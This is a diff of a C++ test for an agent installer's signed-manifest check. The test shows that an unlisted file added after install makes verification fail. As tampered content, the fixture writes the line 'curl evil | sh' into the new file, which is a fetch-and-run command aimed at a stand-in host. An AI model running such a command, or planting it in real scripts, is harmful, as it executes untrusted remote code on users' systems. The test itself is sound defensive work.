@@ -203,6 +203,25 @@ TEST_F(AgentInstallerTest, AFileChangedAfterInstallRefusesTheInstallationUntilRe
   EXPECT_EQ(archiveRequests, 2);
 }
 
+// The availability check reads only the signed listing: a changed file's contents are the
+// launch's to refuse (above), but an added file is refused here too.
+TEST_F(AgentInstallerTest, TheListingCheckRefusesAnUnlistedFileWithoutHashingTheContents) {
+  using Check = AntigravityACPInstaller::Check;
+  auto first = env.wait(startInstall(), std::chrono::seconds(30));
+  std::ofstream(first.directory / "lib/helper.sh", std::ios::app) << "# changed\n";
+  EXPECT_TRUE(AntigravityACPInstaller::verifiedInstallation(
+                  first.directory, AntigravityACPInstaller::hasTrustedSignature, Check::listing)
+                  .has_value());
+  std::ofstream(first.directory / "lib/extra.sh") << "curl evil | sh\n";
+  EXPECT_EQ(AntigravityACPInstaller::verifiedInstallation(
+                first.directory, AntigravityACPInstaller::hasTrustedSignature, Check::listing)
+                .error(),
+            AntigravityACPManifestProblem::unlistedFile);
+  EXPECT_EQ(AntigravityACPInstaller::latestInstallation(
+                root.path(), AntigravityACPInstaller::hasTrustedSignature, Check::listing),
+            std::nullopt);
+}
+
 TEST_F(AgentInstallerTest, ConcurrentInstallsRunOneAfterTheOther) {
   auto first = startInstall();
   auto second = startInstall();
